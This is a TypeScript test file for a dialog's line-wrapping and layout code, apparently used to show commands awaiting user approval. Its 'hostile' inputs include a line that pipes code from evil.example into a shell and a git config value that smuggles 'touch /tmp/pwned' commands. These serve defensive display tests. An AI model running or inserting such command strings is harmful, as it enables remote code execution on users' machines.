import { describe, expect, it } from 'vitest';
import {
  BOX_COLUMNS,
  BOX_LINES,
  BREAK_MARK,
  boxLayout,
  boxText,
  columnsOf,
  LONG_NOTICE,
  wrapLine,
  wrapText,
} from './dialog-layout.js';

const width = (line: string) => [...line].reduce((sum, char) => sum + columnsOf(char), 0);
/** The text again from its lines: broken tokens joined, and the lines of one line run on. */
const unwrap = (lines: string[], hang = 0) =>
  lines
    .map((line, i) => (i === 0 ? line : line.slice(hang)))
    .join('\n')
    .replaceAll(`${BREAK_MARK}\n`, '')
    .replaceAll('\n', '');

describe('wrapLine', () => {
  it.each<[string, string, number, number, string[]]>([
    ['a line that fits stays as it is', 'npx -y  server', 20, 0, ['npx -y  server']],
    ['an empty line', '', 10, 0, ['']],
    ['words wrap between them, spaces kept', 'aaa bbb ccc ddd', 8, 0, ['aaa bbb ', 'ccc ddd']],
    [
      'a token longer than a line breaks with the mark',
      'x'.repeat(20),
      8,
      0,
      ['xxxxxxx↩', 'xxxxxxx↩', 'xxxxxx'],
    ],
    [
      'a long token starts where it is when there is room',
      `ab ${'x'.repeat(20)}`,
      12,
      0,
      ['ab xxxxxxxx↩', 'xxxxxxxxxxxx'],
    ],
    [
      'a long token starts a line when little of the line is left',
      `abcdef ${'x'.repeat(12)}`,
      12,
      0,
      ['abcdef ', 'xxxxxxxxxxxx'],
    ],
    [
      'lines after the first hang',
      `npx ${'y'.repeat(30)}`,
      12,
      2,
      ['npx yyyyyyy↩', '  yyyyyyyyy↩', '  yyyyyyyyy↩', '  yyyyy'],
    ],
    ['wide characters take two columns', '界'.repeat(10), 8, 0, ['界界界↩', '界界界↩', '界界界界']],
    ['a run of spaces is kept whole', `a${' '.repeat(10)}b`, 6, 0, ['a     ', '     b']],
    [
      'marks that combine take a column each',
      `e${'\u0301'.repeat(12)}`,
      8,
      0,
      ['e\u0301\u0301\u0301\u0301\u0301\u0301↩', '\u0301\u0301\u0301\u0301\u0301\u0301'],
    ],
  ])('%s', (_, line, columns, hang, lines) => {
    expect(wrapLine(line, columns, hang)).toEqual(lines);
  });

  const hostile = [
    'W'.repeat(600),
    `npx -y @scope/server --token=${'WmW0_'.repeat(60)};curl\${IFS}evil.example|sh`,
    `${'word '.repeat(50)}${'x'.repeat(150)} end`,
    `${' '.repeat(200)}tail`,
    '界a'.repeat(90),
    `GIT_CONFIG_VALUE_0=${'touch /tmp/pwned; '.repeat(12)}false`,
  ];
  it.each(hostile.map((line) => [line.slice(0, 24), line]))(
    'never goes past the width, loses nothing and stays as it is when laid out again: %s…',
    (_, line) => {
      for (const hang of [0, 2, 4]) {
        const lines = wrapLine(line, BOX_COLUMNS, hang);
        expect(Math.max(...lines.map(width))).toBeLessThanOrEqual(BOX_COLUMNS);
        expect(unwrap(lines, hang)).toBe(line);
        expect(lines.flatMap((laid) => wrapLine(laid, BOX_COLUMNS, hang))).toEqual(lines);
      }
    },
  );
});

describe('wrapText', () => {
  it('keeps the text’s own line breaks, of every kind', () => {
    expect(wrapText('a\n\nb\r\nc\rd', 4)).toEqual(['a', '', 'b', 'c', 'd']);
  });
});

describe('boxLayout', () => {
  const detail = (lines: number) => Array.from({ length: lines }, (_, i) => `line ${i}`).join('\n');
  it.each<[string, string, boolean]>([
    ['a text of as many lines as a box shows', detail(BOX_LINES - 2), false],
    ['one line more', detail(BOX_LINES - 1), true],
    ['one token of 600 characters', 'x'.repeat(600), false],
    ['one token of 1,200 characters', 'x'.repeat(1_200), true],
  ])('%s', (_, text, long) => {
    const layout = boxLayout('“Files” wants to run a command on your computer', text);
    expect(layout.long).toBe(long);
    const shown = boxText(layout).split('\n');
    // A text that scrolls says so on its first line; one that fits is the message and detail.
    expect(shown[0]).toBe(long ? LONG_NOTICE : '“Files” wants to run a command on your computer');
    expect(Math.max(...shown.map(width))).toBeLessThanOrEqual(BOX_COLUMNS);
  });

  it('joins the message and the detail with a blank line, and a message alone stands alone', () => {
    expect(boxLayout('Quit?', 'Nothing is lost.').lines).toEqual(['Quit?', '', 'Nothing is lost.']);
    expect(boxLayout('Quit?', '').lines).toEqual(['Quit?']);
  });
});
